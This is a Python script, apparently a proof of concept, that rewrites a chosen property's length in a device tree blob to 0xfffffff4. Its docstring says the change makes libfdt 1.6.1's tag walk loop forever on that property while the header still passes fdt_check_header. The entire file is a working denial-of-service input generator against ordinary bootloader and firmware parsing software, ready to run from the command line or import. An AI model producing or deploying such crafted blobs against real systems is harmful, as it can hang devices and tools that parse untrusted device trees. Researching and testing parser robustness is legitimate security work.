#!/usr/bin/python3
"""A device tree that sends libfdt 1.6.1's tag walk back onto one property
forever: the property's length becomes 0xfffffff4, so that its 12 header
bytes plus its length add up to nothing in libfdt's int offset.  The header
stays as it was, and fdt_check_header accepts the tree.

  looping_tree.py IN.dtb OUT.dtb NODE PROPERTY     NODE a path such as /chosen

Also a module: make_looping(blob, node, property) returns the patched blob."""
import struct
import sys

LOOPING_LENGTH = 0xfffffff4
BEGIN_NODE, END_NODE, PROP, NOP, END = 1, 2, 3, 4, 9


def make_looping(blob, node, prop):
    """blob with the length of property prop of the node at path node (one
    component per level, "/" for the root) set to LOOPING_LENGTH."""
    blob = bytearray(blob)
    off_struct, off_strings = struct.unpack_from(">II", blob, 8)
    wanted = [c for c in node.split("/") if c]
    path, offset = [], off_struct
    while True:
        (tag,) = struct.unpack_from(">I", blob, offset)
        if tag == BEGIN_NODE:
            end = blob.index(0, offset + 4)
            path.append(blob[offset + 4:end].decode())
            offset = (end + 4) & ~3
        elif tag == END_NODE:
            path.pop()
            offset += 4
        elif tag == PROP:
            length, name_at = struct.unpack_from(">II", blob, offset + 4)
            name_start = off_strings + name_at
            name = blob[name_start:blob.index(0, name_start)].decode()
            if path[1:] == wanted and name == prop:
                struct.pack_into(">I", blob, offset + 4, LOOPING_LENGTH)
                return bytes(blob)
            offset = (offset + 12 + length + 3) & ~3
        elif tag == NOP:
            offset += 4
        else:
            raise ValueError(f"no property {prop} in {node}")


def main(argv):
    source, target, node, prop = argv
    with open(source, "rb") as f:
        blob = f.read()
    with open(target, "wb") as f:
        f.write(make_looping(blob, node, prop))
    return 0


if __name__ == "__main__":
    sys.exit(main(sys.argv[1:]))
